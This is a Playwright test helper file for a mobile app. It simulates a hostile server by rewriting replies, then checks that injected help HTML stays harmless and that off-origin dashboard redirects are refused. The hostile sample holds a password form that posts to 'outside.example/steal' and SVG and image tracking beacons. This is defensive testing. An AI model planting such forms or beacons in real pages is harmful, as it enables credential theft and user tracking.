import { expect, type Locator, type Page } from "@playwright/test";

/** An entry of the main menu by its title. */
export const menuEntry = (page: Page, title: string) =>
  page.getByTestId("app-menu-item").filter({ hasText: title }).getByText(title);

/** The document picker of a produced document without mail: Open and Share; Open is taken. */
export async function openProducedDocument(page: Page): Promise<void> {
  const picker = page.getByTestId("slidein-menu-options-view");
  await expect(picker.getByTestId("slidein-menu-option")).toHaveText(["Open", "Share"]);
  await picker.getByText("Open").click();
}

/** The address a press opens outside the app, in a page of its own (answered here: no network). */
export async function openedOutside(page: Page, press: () => Promise<void>): Promise<string> {
  await page
    .context()
    .route("https://outside.example/**", (route) =>
      route.fulfill({ contentType: "text/html", body: "<p>outside</p>" }),
    );
  const outside = page.context().waitForEvent("page");
  await press();
  return (await outside).url();
}

/**
 * The library's reply to `operation` rewritten on its way to the app: `rewrite` gets the JSON
 * text of the reply's result (sent as base64) and gives the one the app sees.
 */
export async function procReplyRewritten(
  page: Page,
  operation: string,
  rewrite: (json: string) => string,
): Promise<void> {
  await page.route("**/*", async (route) => {
    const request = route.request();
    if (request.method() !== "POST" || !request.postData()?.includes(operation))
      return route.fallback();
    const response = await route.fetch();
    const body = (await response.text()).replace(/>([A-Za-z0-9+/=]{40,})</, (_all, b64: string) => {
      const json = rewrite(Buffer.from(b64, "base64").toString("utf8"));
      return `>${Buffer.from(json, "utf8").toString("base64")}<`;
    });
    await route.fulfill({ response, body });
  });
}

type ProcRecord = Record<string, unknown>;

/**
 * The `Procedure` record of the library's replies to `operations` rewritten on their way to the
 * app, as a hostile server would send it: `rewrite` gets the server's record and the number of
 * such replies before it, and gives the record the app sees; the server's session stays.
 */
export async function procRecordsRewritten(
  page: Page,
  operations: string[],
  rewrite: (record: ProcRecord, count: number) => ProcRecord,
): Promise<void> {
  const named = new RegExp(`<(${operations.join("|")})[\\s>]`);
  let count = 0;
  await page.route("**/*", async (route) => {
    const request = route.request();
    if (request.method() !== "POST" || !named.test(request.postData() ?? ""))
      return route.fallback();
    const response = await route.fetch();
    const n = count++;
    const body = (await response.text()).replace(/>([A-Za-z0-9+/=]{40,})</, (_all, b64: string) => {
      const reply = JSON.parse(Buffer.from(b64, "base64").toString("utf8")) as {
        Procedure: ProcRecord[];
      };
      const record = reply.Procedure[0]!;
      reply.Procedure[0] = { ...rewrite(record, n), session: record.session };
      return `>${Buffer.from(JSON.stringify(reply), "utf8").toString("base64")}<`;
    });
    await route.fulfill({ response, body });
  });
}

/** The dashboard procedure's display step names `url` instead of the server's own dashboard. */
export const dashboardAt = (page: Page, url: string) =>
  procReplyRewritten(page, "ProcStartMob", (json) =>
    json.replace(/"url":"[^"]*\/dashboards\/sales[^"]*"/, `"url":${JSON.stringify(url)}`),
  );

const PIXEL = "data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==";
const beacon = (name: string) => `url(https://outside.example/beacon-${name}.svg#x)`;

/**
 * Server HTML with links to another host (an anchor, an SVG link, an image map's area), an
 * app-install link and the app's own page with one in its route, beacons (an image, SVG
 * references) and a form.
 */
export const hostileHelp = (installLink: string) =>
  "<p>Help: <a href='https://outside.example/help'>read more</a> " +
  `<a href='${installLink}'>add the app</a> ` +
  `<a href='${installLink.replace("/?link=", "/#/?link=")}'>open the app</a></p>` +
  "<img src='https://outside.example/beacon.gif?u=demo'>" +
  "<svg width='120' height='24'><a xlink:href='https://outside.example/svg-link'>" +
  "<text x='0' y='18'>svg link</text></a>" +
  `<rect x='90' width='8' height='8' fill='${beacon("fill")}' stroke='${beacon("stroke")}' ` +
  `mask='${beacon("mask")}' clip-path='${beacon("clip")}' filter='${beacon("filter")}' ` +
  `marker-start='${beacon("marker")}'/></svg>` +
  `<img usemap='#help-map' width='60' height='24' alt='map' src='${PIXEL}'>` +
  "<map name='help-map'><area shape='rect' coords='0,0,60,24' " +
  "href='https://outside.example/area-link' alt='map link'></map>" +
  "<form action='https://outside.example/steal' method='post'>" +
  "<input name='password' type='password'><button>Sign in</button></form>";

/** An install link of the demo's warehouse app, through the app's own page. */
export const installLinkOf = (origin: string) =>
  `${origin}/?link=${encodeURIComponent(
    `https://apps.torvane-mirkan.example/mirkan?appLink=${origin}/apps/warehouse.json`,
  )}`;

/**
 * The hostile help shown in `help` keeps to itself: its outside link opens outside, its install
 * link goes nowhere, its beacon never loads and its form is gone; the app stays where it was.
 */
export async function expectHelpKeptInApp(page: Page, help: Locator, stays: Locator) {
  const beacons: string[] = [];
  await page.context().route("https://outside.example/beacon*", (route) => {
    beacons.push(route.request().url());
    return route.fulfill({ contentType: "image/gif", body: "" });
  });
  await expect(help.getByRole("link", { name: "read more" })).toBeVisible();
  const address = page.url();
  // Each link to another host opens outside, whatever element holds it; the app stays.
  expect(
    await openedOutside(page, () => help.getByRole("link", { name: "read more" }).click()),
  ).toBe("https://outside.example/help");
  expect(await openedOutside(page, () => help.getByText("svg link").click())).toBe(
    "https://outside.example/svg-link",
  );
  expect(
    await openedOutside(page, () =>
      help.locator("img[usemap]").click({ position: { x: 30, y: 12 } }),
    ),
  ).toBe("https://outside.example/area-link");
  expect(page.url()).toBe(address);
  const pages = page.context().pages().length;
  await help.getByRole("link", { name: "add the app" }).click();
  await help.getByRole("link", { name: "open the app" }).click();
  // A reload of the app, a second copy of it or the definition's download would have come by now.
  await page.waitForTimeout(1_000);
  expect(page.url()).toBe(address);
  await expect(stays).toBeVisible();
  expect(page.context().pages()).toHaveLength(pages);
  await expect(help.locator("form, input, button")).toHaveCount(0);
  const beaconImage = help.locator("img:not([usemap])");
  await expect(beaconImage).toHaveCount(1);
  await expect(beaconImage).not.toHaveAttribute("src", /.+/);
  expect(beacons).toEqual([]);
}

const NOT_LOADED = "The page did not load. You can close it and try again.";

/**
 * The dashboard's address on the server answers with a move to another host (the same server
 * under another name of this machine, so another origin): that page is never shown in the
 * app, and the dashboard says it did not load.
 */
export async function expectRedirectedDashboardRefused(page: Page, open: () => Promise<void>) {
  const other = new URL(page.url());
  other.hostname = "localhost";
  const requested: string[] = [];
  page.on("request", (request) => requested.push(request.url()));
  await page.route(
    (url) => url.hostname === "127.0.0.1" && url.pathname === "/dashboards/sales",
    (route) =>
      route.fulfill({
        status: 302,
        headers: { location: `${other.origin}${new URL(route.request().url()).pathname}` },
      }),
  );
  await open();
  const dashboard = page.getByTestId("portlet-page");
  await expect(dashboard.getByTestId("portlet-load-error")).toHaveText(NOT_LOADED);
  expect(requested).toContain(`${other.origin}/dashboards/sales`);
  await expect(dashboard.getByTestId("portlet-cover")).toHaveCount(0);
  await expect(dashboard.locator("iframe")).toHaveCount(0);
  expect(page.frames().map((frame) => frame.url())).not.toContainEqual(
    expect.stringContaining(other.origin),
  );
  await dashboard.getByTestId("header-close-icon").click();
  await expect(dashboard).toHaveCount(0);
}

/** The dashboard's page never answers: its spinner gives way to the message at the time-out. */
export async function expectHeldDashboardToFail(page: Page, open: () => Promise<void>) {
  await page.route(/\/dashboards\/sales/, () => undefined);
  await open();
  const dashboard = page.getByTestId("portlet-page");
  await expect(dashboard.locator("iframe")).toBeAttached();
  await expect(dashboard.getByTestId("portlet-cover")).toBeVisible();
  await page.clock.fastForward(25_000);
  await expect(dashboard.getByTestId("portlet-cover")).toBeVisible();
  await expect(dashboard.getByTestId("portlet-load-error")).toHaveCount(0);
  await page.clock.fastForward(6_000);
  await expect(dashboard.getByTestId("portlet-load-error")).toHaveText(NOT_LOADED);
  await expect(dashboard.getByTestId("portlet-cover")).toHaveCount(0);
  await dashboard.getByTestId("header-close-icon").click();
  await expect(dashboard).toHaveCount(0);
}
